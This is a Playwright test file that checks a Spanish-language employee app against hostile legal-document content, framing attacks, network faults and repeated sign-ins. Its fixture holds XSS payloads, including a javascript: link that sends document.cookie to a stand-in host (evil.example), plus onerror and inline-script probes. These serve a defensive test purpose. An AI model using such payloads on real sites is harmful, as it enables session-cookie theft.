/*
 * Drives the app in Chromium through hostile content and bad luck: a legal document full of
 * scripts, framed pages that return to the app's origin, a lost or silent backend, and a second
 * sign-in straight after a failed one or another user's. The tests share one stack, and each opens
 * a page of its own. Hostile content is put in by route handlers in the browser, while network
 * failures are faults posted to the stack's control endpoint. A fault has to be set before the
 * request it should hit, and deleted before the step that recovers from it.
 */
import assert from 'node:assert/strict';
import { test, type TestContext } from 'node:test';

import type { Page } from 'playwright-core';
import { chromium } from 'playwright-core';

import {
  employees,
  fillSignIn,
  LOGIN_HEADING,
  openApp,
  settle,
  signIn,
  waitForHome,
} from './auth_steps.ts';
import { cdaSignIn, cdaUsers, openSupportFromDrawer } from './support_steps.ts';
import { findChromium } from '../support/chromium.ts';
import { journeyStack, PHONE_CONTEXT, skip, snapshot } from '../support/harness.ts';

const stack = journeyStack();

const CONNECTION = 'No hemos podido completar tu petición, por favor revisa tu conexión a internet';

/**
 * Leaves a new page on the home screen with a stored session, which the offline test needs before
 * it starts the app a second time.
 */
async function home(): Promise<Page> {
  const page = await stack.newPage();
  await openApp(stack, page);
  await signIn(page, employees.laura);
  await waitForHome(page);
  return page;
}

async function openDrawer(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Abrir menú' }).click();
  await page.getByTestId('custom-drawer').waitFor();
  await settle(page, 400);
}

/**
 * Each piece tries another way to run code: a script address, a data address, the error handler of
 * a picture that cannot load, and an inline script. Three of them set `window.__pwned` to their
 * own name, so a failed check tells which one ran. The data link leaves no such mark and is
 * covered by the address and tab checks. The last link is ordinary apart from being plain HTTP,
 * and it has to keep working.
 */
const HOSTILE_TERMS = `
<p>Términos de prueba</p>
<p><a href="javascript:window.__pwned='link';fetch('https://evil.example/steal?t='+document.cookie)">Enlace de script</a></p>
<p><a href="data:text/html,<script>alert(1)</script>">Enlace de datos</a></p>
<img src="/no-such-picture.png" onerror="window.__pwned='onerror'">
<script>window.__pwned = 'script';</script>
<p><a href="http://corvala.example/terminos">Enlace sin cifrar</a></p>`;

test('a hostile legal document runs nothing and leaves the app in place', async () => {
  const page = await home();
  // The route records each request to this host and answers it itself, so an attempt shows up in
  // `stolen` without leaving the browser. It sits on the context, so it covers new tabs as well.
  const stolen: string[] = [];
  await page.context().route('https://evil.example/**', (route) => {
    stolen.push(route.request().url());
    return route.fulfill({ body: '' });
  });
  // Matches the HTTPS address only, so a link opened as plain HTTP would not get this answer. It
  // has to be on the context because a route on `page` does not apply to the tab that the link
  // opens.
  await page
    .context()
    .route('https://corvala.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>Términos</title>' }),
    );
  // Changes only `content` in the real answer, so the app gets the other fields just as the
  // backend sent them.
  await page.route('**/api/legalDocuments/getDocumentByType/38', async (route) => {
    const answer = await route.fetch();
    const json = (await answer.json()) as { data: Record<string, unknown> };
    json.data.content = HOSTILE_TERMS;
    await route.fulfill({ response: answer, json });
  });

  await openDrawer(page);
  await page.getByRole('button', { name: 'Términos y condiciones' }).click();
  await page.getByText('Términos de prueba').waitFor();
  // Taken once the document shows, so that any later difference comes from the clicks on the
  // links.
  const appAddress = page.url();
  // Only the links need a click; the picture's handler and the script element would have acted
  // without one.
  for (const name of ['Enlace de script', 'Enlace de datos']) {
    await page.getByText(name, { exact: true }).click();
    await settle(page, 300);
  }
  assert.equal(await page.evaluate(() => (window as { __pwned?: string }).__pwned), undefined);
  assert.equal(page.url(), appAddress);
  assert.deepEqual(stolen, []);
  assert.equal(page.context().pages().length, 1, 'dropped links open nothing');

  // A plain-HTTP link opens as HTTPS in a tab of its own that cannot reach back.
  const [tab] = await Promise.all([
    page.context().waitForEvent('page'),
    page.getByText('Enlace sin cifrar', { exact: true }).click(),
  ]);
  await tab.waitForLoadState();
  assert.equal(tab.url(), 'https://corvala.example/terminos');
  assert.equal(await tab.evaluate(() => window.opener), null);
  await page.getByText('Términos de prueba').waitFor();
  await snapshot(page, 'hostile_terms');

  // The page policy itself refuses inline script and script addresses, whatever reaches the page.
  const pwned = () => page.evaluate(() => (window as { __pwned?: string }).__pwned);
  // Adds the element straight to the DOM, past whatever the app does to a document's HTML, so only
  // the page's policy is left to stop it. An inline script runs as it is appended, so the check
  // can follow at once.
  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = "window.__pwned = 'inline'";
    document.body.appendChild(script);
  });
  assert.equal(await pwned(), undefined);
  await page.evaluate(() => {
    const link = document.createElement('a');
    // `void` makes the address yield undefined. If it ran, it would set the mark without replacing
    // the document with its result.
    link.href = "javascript:void(window.__pwned = 'address')";
    document.body.appendChild(link);
    link.click();
  });
  // A script address runs in a later task, not within `click()`, so checking at once could pass
  // too early.
  await settle(page, 300);
  assert.equal(await pwned(), undefined);
  await page.getByText('Términos de prueba').waitFor();
});

/**
 * A browser without the local-network guard: a production app is served from a public origin,
 * which that guard does not protect, while here the app is on loopback and the guard would stop
 * the framed page first.
 */
async function publicOriginPage(): Promise<{ page: Page; close: () => Promise<void> }> {
  // Launch flags hold for a whole browser, so this needs a process of its own beside the stack's.
  const browser = await chromium.launch({
    executablePath: await findChromium(),
    headless: true,
    args: ['--disable-gpu', '--disable-features=LocalNetworkAccessChecks'],
  });
  const context = await browser.newContext(PHONE_CONTEXT);
  const page = await context.newPage();
  // Installed before the app loads, so that the app's timers start on a clock the test can move.
  await page.clock.install();
  // The caller owns the browser; closing it ends the context and the page too.
  return { page, close: () => browser.close() };
}

/**
 * Signs in, then opens the knowledge bank, whose page (another origin) sends its frame to `target`
 * on the app's origin; gives the page, that navigation's answer and the frames then shown. With
 * `plainPage`, the target answers that HTML with no headers of its own.
 */
async function knowledgeBankSentTo(t: TestContext, target: string, plainPage?: string) {
  const { page, close } = await publicOriginPage();
  // Registered before any step that can fail, so the browser is closed even when the sign-in or a
  // later assertion throws.
  t.after(close);
  await openApp(stack, page);
  await signIn(page, employees.laura);
  await waitForHome(page);
  // Compared with undefined, so an empty string would still count as a page to serve. Without
  // `plainPage` the request goes on to the stack and keeps the server's own headers.
  if (plainPage !== undefined) {
    await page.route(`${stack.url}${target}`, (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: plainPage }),
    );
  }
  // `JSON.stringify` turns the address into a quoted script literal, so the framed page consists
  // of one assignment that navigates its own frame.
  await page.route('https://www.clinicacorvala.example/**', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<script>location.href = ${JSON.stringify(`${stack.url}${target}`)};</script>`,
    }),
  );
  // Starts listening before the click, or the answer could come first and be missed. The frame
  // test matters for the target `/`, an address that the main frame may load as well.
  const framed = page.waitForResponse(
    (response) =>
      response.url() === `${stack.url}${target}` && response.frame() !== page.mainFrame(),
  );
  await openDrawer(page);
  await page.getByRole('button', { name: 'Banco del conocimiento' }).click();
  const answer = await framed;
  await settle(page, 1000);
  // Read a second after the answer, so the list shows what the app has made of the frame by then,
  // including a frame put in place of the first.
  return { page, answer, frames: page.frames().filter((f) => f !== page.mainFrame()) };
}

test('a framed page sent to the app itself finds the app refusing the frame', async (t) => {
  const { page, answer, frames } = await knowledgeBankSentTo(t, '/');
  // An absent header becomes an empty string, which fails the match instead of throwing.
  assert.match(
    (await answer.allHeaders())['content-security-policy'] ?? '',
    /frame-ancestors 'none'/,
  );
  for (const frame of frames) {
    // Looks for the element with id `root` in each remaining frame. A frame that cannot be
    // evaluated, for instance because it has gone, counts as not holding the app.
    const appInside = await frame
      .evaluate(() => document.getElementById('root') !== null)
      .catch(() => false);
    assert.equal(appInside, false, `the app loaded inside the frame at ${frame.url()}`);
  }
  await page.getByRole('button', { name: 'Volver' }).click();
  await page.getByText('¡Hola Laura!').waitFor();
});

test('a framed page sent to a server page of the app origin cannot reach its storage', async (t) => {
  const target = '/storage/pages/vacunacion.html';
  const { frames } = await knowledgeBankSentTo(t, target);
  const shown = frames.find((f) => f.url().endsWith(target));
  assert.ok(shown, 'the server page is shown in the frame');
  // An opaque origin reads as the string 'null'. The frame has an address on the app's origin but
  // does not share that origin's storage.
  assert.equal(await shown.evaluate(() => window.origin), 'null');
  // With an opaque origin `indexedDB.open` throws at once, so a plain try/catch sees the refusal
  // and no request events are needed.
  const opening = await shown.evaluate(() => {
    try {
      indexedDB.open('corvala-secure-store');
      return 'opened';
    } catch (error) {
      return (error as Error).name;
    }
  });
  assert.equal(opening, 'SecurityError');
});

test('a framed page sent to a page of the app origin without headers of its own loses its origin there', async (t) => {
  const target = '/pagina-sin-cabeceras.html';
  // This answer brings no policy header, so the loss of origin has to come from the iframe itself.
  const { page } = await knowledgeBankSentTo(t, target, '<p>Página del origen de la app</p>');
  const frame = page.locator('iframe[title="Página web"]');
  // The page is shown again, in a new frame.
  await frame.contentFrame().getByText('Página del origen de la app').waitFor();
  await snapshot(page, 'framed-app-origin-page');
  // A missing `sandbox` attribute would pass here too, as an empty string; the origin read from
  // inside the frame below settles that case.
  assert.doesNotMatch((await frame.getAttribute('sandbox')) ?? '', /allow-same-origin/);
  const shown = page.frames().find((f) => f.url().endsWith(target));
  assert.ok(shown, 'the page is shown in the frame');
  assert.equal(await shown.evaluate(() => window.origin), 'null');
});

test('signing in again within a second of a failed attempt keeps the new session', async () => {
  const page = await stack.newPage();
  await openApp(stack, page);
  // Only the password is replaced, so the document stays filled in and the second attempt needs
  // just the right password.
  await fillSignIn(page, { ...employees.laura, password: 'Equivocada1' });
  await page.getByRole('button', { name: 'Iniciar Sesión' }).click();
  await page.getByText('El documento o la contraseña no son correctos').waitFor();
  await page.getByLabel('Contraseña', { exact: true }).fill(employees.laura.password);
  await page.getByRole('button', { name: 'Iniciar Sesión' }).click();
  await waitForHome(page);
  // The failed attempt's sign-out would have ended here, a second after it began.
  await skip(page, 1500);
  await page.getByText('¡Hola Laura!').waitFor();
  // `count()` does not wait, so it comes after the greeting has shown that the app settled on
  // home.
  assert.equal(await page.getByText(LOGIN_HEADING).count(), 0);

  // And the stored session resumes on the next start.
  await openApp(stack, page);
  await page.getByText('¡Hola Laura!').waitFor();
});

test('an offline start keeps the stored session and resumes it on "Reintentar"', async () => {
  const page = await home();
  // Until cleared: the browser retries a request whose connection closed without an answer.
  await stack.control('POST', '/faults', {
    path: '/api/employees/getEmployeeData',
    kind: 'drop',
    count: 0,
  });
  // Loads the app anew in the same page, whose storage still holds the session.
  await openApp(stack, page);
  await page.getByText(CONNECTION).waitFor();
  await snapshot(page, 'offline_start');
  // Has to come before the click, or the retried request would be dropped as well.
  await stack.control('DELETE', '/faults');
  await page.getByRole('button', { name: 'Reintentar' }).click();
  await page.getByText('¡Hola Laura!').waitFor();
});

test('a backend that never answers gives the connection message after 30 seconds', async () => {
  await stack.control('POST', '/faults', { path: '/api/documentTypes', kind: 'hang' });
  const page = await stack.newPage();
  // The document types are asked for at start: the six seconds of splash count.
  await openApp(stack, page);
  await page.getByText(LOGIN_HEADING).waitFor();
  // Six seconds of start and these 22 make about 28, still under the limit of 30. The next 2.5
  // bring it to about 30.5, just past it.
  await skip(page, 22_000);
  assert.equal(await page.getByText(CONNECTION).count(), 0, 'still waiting before the time-out');
  await skip(page, 2_500);
  await page.getByText(CONNECTION).waitFor();
  await snapshot(page, 'hanging_backend');
  await stack.control('DELETE', '/faults');
  await page.getByRole('button', { name: 'Reintentar' }).click();
  await page.getByTestId('select').waitFor();
});

test('two support-centre users at one site each see their own request types', async () => {
  const page = await stack.newPage();
  await openSupportFromDrawer(stack, page);
  // Walks from the city to the site and reads the type ids from the cards' test ids, so
  // `request-type-6` gives 6. It waits for the first card because `evaluateAll` takes whatever is
  // there at that moment.
  const typesAtTheMainSite = async () => {
    await page.getByText('Ciudades', { exact: true }).waitFor();
    await page.getByRole('button', { name: /^Pereira/ }).click();
    await page.getByRole('button', { name: /^Sede Principal Corvala/ }).click();
    await page
      .getByTestId(/^request-type-/)
      .first()
      .waitFor();
    const ids = await page
      .getByTestId(/^request-type-/)
      .evaluateAll((cards) =>
        cards.map((card) => Number(card.getAttribute('data-testid')!.replace('request-type-', ''))),
      );
    // Sorted as numbers, since the default sort compares text and would put 10 before 2. The
    // result does not depend on the order of the cards.
    return ids.sort((a, b) => a - b);
  };

  await cdaSignIn(page, cdaUsers.jcastro);
  assert.deepEqual(await typesAtTheMainSite(), [3, 5, 6, 8]);
  await page.getByRole('button', { name: 'Cerrar sesión del centro de apoyo' }).click();
  await page.getByRole('button', { name: 'Confirmar' }).click();
  await cdaSignIn(page, cdaUsers.mvelez);
  // Same page and same site as before. A list kept from the first user would still hold 5 and lack
  // 1 and 2.
  assert.deepEqual(await typesAtTheMainSite(), [1, 2, 3, 6, 8]);
});

test('a recovery code checked without network says so and keeps the code', async () => {
  const page = await stack.newPage();
  await openApp(stack, page);
  await page.getByText('¿Olvidaste tu contraseña?').click();
  await page.getByLabel('Ingresa tú número de documento').fill(employees.andres.number);
  await page.getByRole('button', { name: 'Envíar' }).click();
  await settle(page, 2000);
  // The code form shows once the stand-in has made the code.
  await page.getByText('Ingresa el código de 6 dígitos que hemos enviado a tu correo').waitFor();
  const { data } = await stack.control<{ data: { code: string } }>(
    'GET',
    `/recoveryCode/${employees.andres.number}`,
  );
  for (let box = 1; box <= 6; box++) {
    // The labels count from 1 and the string from 0, so box 1 takes `data.code[0]` and box 6 takes
    // `data.code[5]`.
    await page.getByLabel(`Dígito ${box} del código`).fill(data.code[box - 1]!);
  }
  // Set only now, so that asking for the code went through and just its check loses the
  // connection.
  await stack.control('POST', '/faults', {
    path: '/api/validatePasswordChangeRequest',
    kind: 'drop',
    count: 0,
  });
  await page.getByRole('button', { name: 'Envíar' }).click();
  await settle(page, 2000);
  await page.getByText(CONNECTION).waitFor();
  await stack.control('DELETE', '/faults');
  assert.equal(await page.getByText('El código es incorrecto!').count(), 0);
  const kept = [];
  for (let box = 1; box <= 6; box++) {
    kept.push(await page.getByLabel(`Dígito ${box} del código`).inputValue());
  }
  assert.equal(kept.join(''), data.code);

  // Sends the same digits without typing them again; reaching the new password form shows that the
  // lost attempt did not use up the code.
  await page.getByRole('button', { name: 'Envíar' }).click();
  await settle(page, 2000);
  await page.getByLabel('Repetir Contraseña', { exact: true }).waitFor();
});
